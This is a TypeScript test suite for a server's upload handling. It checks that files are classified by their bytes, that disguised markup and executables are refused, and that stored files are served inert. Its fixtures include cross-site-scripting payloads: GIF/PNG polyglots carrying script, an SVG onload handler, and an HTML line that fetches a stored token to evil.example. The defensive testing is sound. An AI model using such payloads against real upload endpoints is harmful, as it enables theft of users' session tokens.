import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { readdirSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { TestMemberServer, freshServer } from './helpers.js';
import { MP4, PNG, api, upload } from './net-helpers.js';
import { detectKind } from '../src/uploads.js';

const LIMIT = 4096;
/** The smallest JPEG that tells its size: the JFIF header, a frame header of 1 × 1 pixels, the end. */
const JPEG = Buffer.concat([
  Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10]),
  Buffer.from('JFIF\0'),
  Buffer.from([1, 1, 0, 0, 1, 0, 1, 0, 0]),
  Buffer.from([0xff, 0xc0, 0x00, 0x11, 0x08, 0x00, 0x01, 0x00, 0x01, 0x03, 1, 0x22, 0, 2, 0x11, 1, 3, 0x11, 1]),
  Buffer.from([0xff, 0xd9]),
]);
const GIF_THEN_SCRIPT = Buffer.from('GIF89a\x01\x00\x01\x00\x00\x00\x00;<html><script>alert(document.cookie)</script></html>', 'latin1');
/** A PNG's signature and header (which tell its size), then a script. */
const PNG_THEN_SCRIPT = Buffer.concat([Buffer.from(PNG.subarray(0, 33)), Buffer.from('<script>alert(localStorage.token)</script>')]);
/** The PNG signature alone: no header tells a size, so it is no picture. */
const PNG_MAGIC_ONLY = Buffer.concat([Buffer.from(PNG.subarray(0, 8)), Buffer.from('<script>alert(localStorage.token)</script>')]);
const HTML = '<!doctype html><html><body><script>fetch("//evil.example/?t="+localStorage.getItem("token"))</script></body></html>';
const SVG = '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><script>alert(2)</script></svg>';
const DOCX = Buffer.concat([
  Buffer.from([0x50, 0x4b, 0x03, 0x04, 0x14, 0, 0, 0]),
  Buffer.from('[Content_Types].xml....word/document.xml'),
  Buffer.alloc(16),
]);
const XLS = Buffer.concat([Buffer.from([0xd0, 0xcf, 0x11, 0xe0, 0xa1, 0xb1, 0x1a, 0xe1]), Buffer.alloc(64)]);

type Sent = { filename: string; type: string; bytes: Uint8Array | string };
/** What the server must make of a file: refused, or stored with this extension and served with this type. */
type Outcome = { refused: true } | { ext: string; type: string; inline: boolean };

const pictureCases: Array<[string, Sent, Outcome]> = [
  ['a true JPEG', { filename: 'photo.jpg', type: 'image/jpeg', bytes: JPEG }, { ext: 'jpg', type: 'image/jpeg', inline: true }],
  [
    'a true PNG named as a JPEG',
    { filename: 'photo.jpg', type: 'image/jpeg', bytes: PNG },
    { ext: 'png', type: 'image/png', inline: true },
  ],
  ['HTML sent as PNG', { filename: 'logo.png', type: 'image/png', bytes: HTML }, { refused: true }],
  ['SVG sent as PNG', { filename: 'logo.png', type: 'image/png', bytes: SVG }, { refused: true }],
  ['SVG sent as SVG', { filename: 'logo.svg', type: 'image/svg+xml', bytes: SVG }, { refused: true }],
  // bytes that open with a real picture signature are that picture, and served so that nothing in them runs
  [
    'a GIF header followed by HTML',
    { filename: 'x.html', type: 'text/html', bytes: GIF_THEN_SCRIPT },
    { ext: 'gif', type: 'image/gif', inline: true },
  ],
  [
    'PNG magic followed by a script',
    { filename: 'x.svg', type: 'image/svg+xml', bytes: PNG_THEN_SCRIPT },
    { ext: 'png', type: 'image/png', inline: true },
  ],
  ['the PNG signature without a header', { filename: 'x.png', type: 'image/png', bytes: PNG_MAGIC_ONLY }, { refused: true }],
  ['a PDF sent as a picture', { filename: 'card.png', type: 'image/png', bytes: '%PDF-1.4 card' }, { refused: true }],
  ['an empty file', { filename: 'empty.png', type: 'image/png', bytes: '' }, { refused: true }],
  [
    'a file over the size limit',
    { filename: 'big.png', type: 'image/png', bytes: Buffer.concat([Buffer.from(PNG), Buffer.alloc(LIMIT + 1)]) },
    { refused: true },
  ],
];

const documentCases: Array<[string, Sent, Outcome]> = [
  [
    'a PDF',
    { filename: 'report.pdf', type: 'application/pdf', bytes: '%PDF-1.7 report' },
    { ext: 'pdf', type: 'application/pdf', inline: false },
  ],
  [
    'a Word file',
    { filename: 'letter.docx', type: 'application/octet-stream', bytes: DOCX },
    { ext: 'docx', type: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document', inline: false },
  ],
  [
    'an old Excel file',
    { filename: 'rates.xls', type: 'application/vnd.ms-excel', bytes: XLS },
    { ext: 'xls', type: 'application/vnd.ms-excel', inline: false },
  ],
  [
    'a CSV file',
    { filename: 'rates.csv', type: 'text/csv', bytes: 'lane,rate\nCN-US,1200\n' },
    { ext: 'csv', type: 'text/csv; charset=utf-8', inline: false },
  ],
  [
    'a text file holding markup',
    { filename: 'notes.txt', type: 'text/html', bytes: HTML },
    { ext: 'txt', type: 'text/plain; charset=utf-8', inline: false },
  ],
  [
    'a PNG sent as a document',
    { filename: 'scan.pdf', type: 'application/pdf', bytes: PNG },
    { ext: 'png', type: 'image/png', inline: true },
  ],
  ['HTML passed off as a PDF', { filename: 'contract.pdf', type: 'application/pdf', bytes: HTML }, { refused: true }],
  ['HTML named as a page', { filename: 'page.html', type: 'text/html', bytes: HTML }, { refused: true }],
  [
    'a program passed off as a PDF',
    { filename: 'contract.pdf', type: 'application/pdf', bytes: Buffer.from('MZ\x90\x00\x03\x00\x00\x00', 'latin1') },
    { refused: true },
  ],
  [
    'a ZIP that is no Office file',
    {
      filename: 'bundle.zip',
      type: 'application/zip',
      bytes: Buffer.concat([Buffer.from([0x50, 0x4b, 0x03, 0x04]), Buffer.from('evil.html')]),
    },
    { refused: true },
  ],
  ['an empty file', { filename: 'empty.txt', type: 'text/plain', bytes: '' }, { refused: true }],
];

describe('uploads are checked by their content and served inert', () => {
  let s: TestMemberServer;
  let demoToken: string;
  let conversationId: number;
  before(async () => {
    s = await freshServer({ maxUploadBytes: LIMIT });
    demoToken = (await s.signIn('demo@meridane.test')).token;
    const partner = api(s, (await s.signIn('partner@meridane.test')).token);
    conversationId = (await partner.post('chat_conversation_check', { user: 1, type: 'personal' })).conversation_id;
  });
  after(() => s.close());

  /** The endpoints that take a picture: the field it goes in and the other fields of a good request. */
  const pictureFields: Array<[string, string, string, () => Record<string, string>]> = [
    ['a post photo', 'member_post_save', 'attachments[]', () => ({ description: 'photo post' })],
    ['a company picture', 'member_edit', 'pic', () => ({ id: '1' })],
    [
      'a referral name card',
      'referral_add',
      'name_card',
      () => ({
        member_id: 'null',
        request_id: 'null',
        country: '2',
        city: 'Toronto',
        company: 'Agent Co',
        primary_contact_name: 'Ana Agent',
        primary_contact_position: 'Director',
        primary_contact_email: 'ana@agent.example',
      }),
    ],
    ['a chat picture', 'chat_message_send', 'pic_attachment[]', () => ({ chat_conversation_id: String(conversationId), type: '2' })],
  ];

  /** Sends one file and checks the reply, the stored name and the headers the file is served with. */
  async function check(endpoint: string, field: string, fields: Record<string, string>, sent: Sent, want: Outcome): Promise<void> {
    const before = new Set(readdirSync(s.config.uploadDir));
    const r = await upload(s, demoToken, endpoint, fields, [{ field, ...sent }]);
    const added = readdirSync(s.config.uploadDir).filter((n) => !before.has(n));
    if ('refused' in want) {
      assert.equal(r.error, 1, 'refused');
      assert.ok(r.message);
      assert.deepEqual(added, [], 'nothing is kept');
      return;
    }
    assert.equal(r.error, 0, r.message);
    assert.equal(added.length, 1);
    assert.match(added[0], new RegExp(`^[0-9a-f]{24}\\.${want.ext}$`), 'a generated name with the detected extension');
    const res = await s.app.inject({ method: 'GET', url: `/uploads/${added[0]}` });
    assert.equal(res.statusCode, 200);
    assert.deepEqual(res.rawPayload, Buffer.from(sent.bytes));
    assert.equal(res.headers['content-type'], want.type);
    assert.equal(res.headers['x-content-type-options'], 'nosniff');
    assert.equal(res.headers['content-security-policy'], "default-src 'none'; sandbox");
    if (want.inline) assert.equal(res.headers['content-disposition'], undefined);
    else assert.equal(res.headers['content-disposition'], `attachment; filename="${added[0]}"`);
  }

  for (const [fieldName, endpoint, field, fields] of pictureFields) {
    for (const [name, sent, want] of pictureCases) {
      test(`${fieldName}: ${name} is ${'refused' in want ? 'refused' : `stored as .${want.ext}`}`, () =>
        check(endpoint, field, fields(), sent, want));
    }
  }

  for (const [name, sent, want] of documentCases) {
    test(`a chat file: ${name} is ${'refused' in want ? 'refused' : `stored as .${want.ext}`}`, () =>
      check('chat_message_send', 'file_attachment[]', { chat_conversation_id: String(conversationId), type: '3' }, sent, want));
  }

  const videoCases: Array<[string, Sent, Outcome]> = [
    ['an MP4 video', { filename: 'blob', type: 'video/mp4', bytes: MP4 }, { ext: 'mp4', type: 'video/mp4', inline: false }],
    ['HTML sent as a video', { filename: 'clip.mp4', type: 'video/mp4', bytes: HTML }, { refused: true }],
    ['a picture sent as a video', { filename: 'clip.mp4', type: 'video/mp4', bytes: PNG }, { refused: true }],
  ];
  for (const [name, sent, want] of videoCases) {
    test(`a post video: ${name} is ${'refused' in want ? 'refused' : `stored as .${want.ext}`}`, () =>
      check('member_post_save', 'video_attachment[]', { description: 'clip' }, sent, want));
  }

  test('a file stored under a markup name by an earlier version is served as a download that runs nothing', async () => {
    for (const name of ['old-page.html', 'old-logo.svg', 'no-extension']) {
      writeFileSync(join(s.config.uploadDir, name), HTML);
      const res = await s.app.inject({ method: 'GET', url: `/uploads/${name}` });
      assert.equal(res.statusCode, 200, name);
      assert.equal(res.headers['content-type'], 'application/octet-stream', name);
      assert.equal(res.headers['x-content-type-options'], 'nosniff', name);
      assert.equal(res.headers['content-security-policy'], "default-src 'none'; sandbox", name);
      assert.match(String(res.headers['content-disposition']), /^attachment; /, name);
    }
  });
});

describe('file kinds by their first bytes', () => {
  const cases: Array<[string, Uint8Array | string, string, string | null]> = [
    ['WebP', Buffer.concat([Buffer.from('RIFF'), Buffer.alloc(4), Buffer.from('WEBPVP8 ')]), 'a.png', 'webp'],
    ['GIF87a', 'GIF87a....', 'a', 'gif'],
    ['"GIF8" alone is no GIF', 'GIF8<script>', 'a.gif', null],
    ['QuickTime by its brand', Buffer.concat([Buffer.from([0, 0, 0, 0x14]), Buffer.from('ftypqt  ')]), 'a.mp4', 'mov'],
    ['3GP by its brand', Buffer.concat([Buffer.from([0, 0, 0, 0x14]), Buffer.from('ftyp3gp4')]), 'a.mp4', '3gp'],
    ['a HEIC still picture is no video', Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from('ftypheic')]), 'a.mp4', null],
    [
      'a spreadsheet ZIP by its part names',
      Buffer.concat([Buffer.from([0x50, 0x4b, 0x03, 0x04]), Buffer.from('xl/workbook.xml')]),
      'upload',
      'xlsx',
    ],
    ['an old PowerPoint by its name', Buffer.from([0xd0, 0xcf, 0x11, 0xe0, 0xa1, 0xb1, 0x1a, 0xe1]), 'deck.ppt', 'ppt'],
    ['text with NUL bytes is no text', 'a\0b', 'a.txt', null],
    ['text that is not UTF-8 is no text', Buffer.from([0x61, 0xff, 0xfe, 0x62]), 'a.txt', null],
    ['an empty file', '', 'a.txt', null],
  ];
  for (const [name, bytes, clientName, ext] of cases) {
    test(`${name} → ${ext ?? 'refused'}`, () => assert.equal(detectKind(Buffer.from(bytes), clientName)?.ext ?? null, ext));
  }
});
